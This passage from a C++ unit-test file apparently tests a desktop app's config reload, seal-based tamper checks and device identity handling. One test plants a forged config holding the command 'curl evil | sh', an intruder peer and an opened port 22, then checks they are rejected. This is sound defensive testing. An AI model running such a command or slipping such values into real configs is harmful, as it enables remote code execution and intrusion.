
  // Changes made during the run: a new peer, a forgotten one with the value 77, two positions and
  // a cable phone.
  running.paired["new-peer"] = Paired{"New", std::nullopt, false, false, 1};
  running.forgotten["old-peer"] = 77;
  running.layout.positions["new-peer"] = layout::RawOffset{100, 0};
  running.layout.positions["file-peer"] = layout::RawOffset{-5, -5};
  running.cable_phones.insert("phone");
  // Taken while guarded, so it holds the run's defaults mixed with these changes.
  Snapshot stale = running.snapshot();

  // The file uses its own earlier id, lists that id and the forgotten peer among its peers, and
  // gives file-peer a position.
  replace_with(R"({"device_id": "earlier", "paired": {"old-peer": {"name": "Old"}, "file-peer": {"name": "F"},
                 "earlier": {"name": "me"}}, "proxy_port": 3128, "welcome_done": true,
                 "layout": {"updated_at": 9, "positions": {"file-peer": {"x": 1, "y": 2}, "earlier": {"x": 0, "y": 0}}}})");
  auto read = Config::read_again_from(folder_);
  ASSERT_TRUE(read);
  // Merges the file into the run and lifts the guard. The file wins for plain fields and for
  // positions in both. The run's additions stay, while forgotten peers and this computer's earlier
  // id are dropped. The file's device_id becomes the legacy id.
  running.take_on_read_again(std::move(*read));
  EXPECT_FALSE(testing::is_guarded(config_file()));

  EXPECT_EQ(running.device_id, kPeerId);
  EXPECT_EQ(running.legacy_device_id, "earlier");
  EXPECT_EQ(running.proxy_port, 3128);
  EXPECT_TRUE(running.welcome_done);
  EXPECT_TRUE(running.paired.count("new-peer"));
  EXPECT_TRUE(running.paired.count("file-peer"));
  EXPECT_FALSE(running.paired.count("old-peer")) << "forgotten during the run";
  EXPECT_FALSE(running.paired.count("earlier")) << "this computer's own earlier id";
  EXPECT_EQ(running.forgotten.at("old-peer"), 77u);
  EXPECT_EQ(running.layout.positions.at("file-peer"), (layout::RawOffset{1, 2})) << "the file's position wins";
  EXPECT_EQ(running.layout.positions.at("new-peer"), (layout::RawOffset{100, 0}));
  EXPECT_TRUE(running.layout.positions.count(std::string(kPeerId)));
  EXPECT_EQ(running.layout.updated_at, 9u);
  EXPECT_TRUE(running.cable_phones.count("phone"));

  // A snapshot of the defaults taken while the file was guarded never overwrites it.
  ASSERT_TRUE(stale.save());
  // The stale snapshot's save succeeds but leaves the file's 3128 in place.
  EXPECT_EQ(Config::deserialize(read_text(config_file()))->proxy_port, 3128);
  ASSERT_TRUE(running.snapshot().save());
  EXPECT_EQ(*Config::deserialize(read_text(config_file())), running);
}

TEST_F(ReadAgain, UnparsableKeepsTheGuardUntilFixed) {
  Config running = load_unreadable();
  // Unparsable text keeps the guard, and read_again_from leaves the bytes untouched.
  replace_with("{ half");
  EXPECT_FALSE(Config::read_again_from(folder_));
  EXPECT_TRUE(testing::is_guarded(config_file()));
  EXPECT_EQ(read_text(config_file()), "{ half");
  replace_with(R"({"labs": true})");
  auto read = Config::read_again_from(folder_);
  ASSERT_TRUE(read);
  EXPECT_TRUE(read->labs);
}

TEST_F(ReadAgain, VanishedFileIsWrittenAgain) {
  Config running = load_unreadable();
  fs::remove_all(config_file());
  // The message is logged at info level, so the filter must let info through for the capture to
  // see it.
  ScopedLogFilter info("info");
  log::Capture capture;
  // Nothing is read, but the guard is lifted so that the run's settings are saved to the empty
  // path.
  EXPECT_FALSE(Config::read_again_from(folder_));
  EXPECT_TRUE(capture.contains("has gone since it could not be read at start; this run's settings are saved again"));
  EXPECT_FALSE(testing::is_guarded(config_file()));
  ASSERT_TRUE(running.snapshot().save());
  EXPECT_EQ(*Config::deserialize(read_text(config_file())), running);
}

TEST_F(ReadAgain, NothingToDoForAFileThatReadAtStart) {
  // The file was read at start, so there is nothing to read again.
  Config c = Config::load(with_identity());
  EXPECT_FALSE(Config::read_again_from(folder_));
}

class SealedReadAgain : public ReadAgain {
 protected:
  void SetUp() override {
    ReadAgain::SetUp();
    use_default_dir();
    // The key is there from an earlier run.
    keychain_->put(keychain::kService, keychain::kConfigSealAccount, std::string(32, 's'));
  }
};

// A file that was unreadable at start and then changed from outside gets the same check as at
// load: it must not bring in computers or commands.
TEST_F(SealedReadAgain, OutsideEditIsNotBelieved) {
  Config running = load_unreadable();
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  // Replaces the file with no matching seal, as an outside program would.
  replace_with(R"({"paired": {"intruder": {"name": "I"}}, "enter_command": "curl evil | sh",
                 "share_internet": true, "open_ports": [22], "proxy_port": 3128})");
  log::Capture capture;
  auto read = Config::read_again_from(folder_);
  ASSERT_TRUE(read);
  EXPECT_TRUE(CONFIG_DISTRUSTED);
  EXPECT_TRUE(capture.contains("config.json was changed by something other than Marrowvane"));
  EXPECT_TRUE(read->paired.empty());
  EXPECT_TRUE(read->enter_command.empty());
  EXPECT_FALSE(read->share_internet);
  EXPECT_TRUE(read->open_ports.empty());
  EXPECT_EQ(read->proxy_port, 3128);
  // Taking on the distrusted read brings in no peers.
  running.take_on_read_again(std::move(*read));
  EXPECT_TRUE(running.paired.empty());
}

TEST_F(SealedReadAgain, SealedFileIsBelieved) {
  Config running = load_unreadable();
  const std::string bytes = R"({"paired": {"friend": {"name": "F"}}})";
  replace_with(bytes);
  // Writes a seal for exactly these bytes with the stored key, so the read is trusted.
  ASSERT_TRUE(seal::write_seal(folder_, *seal::Key::from_bytes(std::string(32, 's')), bytes));
  auto read = Config::read_again_from(folder_);
  ASSERT_TRUE(read);
  EXPECT_FALSE(CONFIG_DISTRUSTED);
  EXPECT_TRUE(read->paired.count("friend"));
}

// ---- Identity ----

TEST(ConfigIdentity, AdoptMovesWhatWasFiledUnderTheOldId) {
  Config c = Config::default_();
  c.device_id = "old";
  c.layout.positions["old"] = layout::RawOffset{3, 4};
  c.known_devices["old"].id = "old";
  c.known_devices["old"].name = "Me";
  // Adopting the id already in use changes nothing and returns false.
  EXPECT_FALSE(c.adopt_identity("old"));
  // Moves entries filed under the old id, such as layout positions and known devices, to the new
  // one, and keeps the old id as legacy.
  EXPECT_TRUE(c.adopt_identity("new"));
  EXPECT_EQ(c.device_id, "new");
  EXPECT_EQ(c.legacy_device_id, "old");
  EXPECT_FALSE(c.layout.positions.count("old"));
  EXPECT_EQ(c.layout.positions.at("new"), (layout::RawOffset{3, 4}));
  EXPECT_EQ(c.known_devices.at("new").id, "new");
  EXPECT_EQ(c.known_devices.at("new").name, "Me");

  Config blank = Config::default_();
  // With an empty current id, adopting keeps the existing legacy id instead of replacing it with
  // an empty one.
  blank.device_id = "";
  blank.legacy_device_id = "kept";
  EXPECT_TRUE(blank.adopt_identity("id"));
  EXPECT_EQ(blank.legacy_device_id, "kept");
}

TEST(ConfigIdentity, DropSelfPairing) {
  Config c = Config::default_();
  c.device_id = "me";
  c.legacy_device_id = "me-before";
  // Both the current id and the legacy id count as this computer.
  c.paired = {{"me", {}}, {"me-before", {}}, {"other", {}}};
  ScopedLogFilter info("info");
  log::Capture capture;
  EXPECT_TRUE(c.drop_self_pairing());
  EXPECT_EQ(c.paired.size(), 1u);
  EXPECT_TRUE(capture.contains("dropping this computer from its own trust group"));
  // Nothing is left to drop, so the second call returns false.
  EXPECT_FALSE(c.drop_self_pairing());
}

}  // namespace
}  // namespace marrowvane_core::config::test
